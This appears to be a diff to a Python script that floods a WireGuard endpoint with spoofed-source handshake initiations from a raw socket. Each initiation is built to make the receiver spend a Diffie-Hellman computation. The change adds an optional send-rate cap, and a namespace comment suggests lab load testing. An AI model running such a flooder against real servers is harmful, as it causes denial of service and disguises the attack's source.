@@ -1,10 +1,11 @@
 #!/usr/bin/python3
 """Floods a WireGuard endpoint with handshake initiations that pass mac1 (they need nothing
 but the receiver's public key) and carry a forged source address and port, from a raw
-socket, as fast as it can for SECONDS; prints the number sent. The rest of each initiation
+socket, for SECONDS at RATE a second (as fast as it can without one); prints the number
+sent. The rest of each initiation
 is random: the receiver spends a Diffie-Hellman on it before it can tell.
 
-    initiation_flood.py PUBLIC_KEY_BASE64 SOURCE_IP SOURCE_PORT DEST_IP DEST_PORT SECONDS
+    initiation_flood.py PUBLIC_KEY_BASE64 SOURCE_IP SOURCE_PORT DEST_IP DEST_PORT SECONDS [RATE]
 """
 import base64
 import hashlib
@@ -27,6 +28,7 @@ def main():
     source, source_port = sys.argv[2], int(sys.argv[3])
     dest, dest_port = sys.argv[4], int(sys.argv[5])
     seconds = float(sys.argv[6])
+    rate = float(sys.argv[7]) if len(sys.argv) > 7 else 0
     messages = [initiation(public_key) for _ in range(64)]
     # The kernel writes the IP header with SOURCE_IP (an address of this namespace); the UDP
     # header is ours, so the source port is whatever we say. A zero checksum means none.
@@ -34,8 +36,12 @@ def main():
     s.bind((source, 0))
     datagrams = [struct.pack("!HHHH", source_port, dest_port, 8 + len(m), 0) + m for m in messages]
     sent = 0
-    end = time.monotonic() + seconds
-    while time.monotonic() < end:
+    start = time.monotonic()
+    end = start + seconds
+    while (now := time.monotonic()) < end:
+        if rate and sent > rate * (now - start):
+            time.sleep(0.0005)
+            continue
         for d in datagrams:
             try:
                 s.sendto(d, (dest, 0))
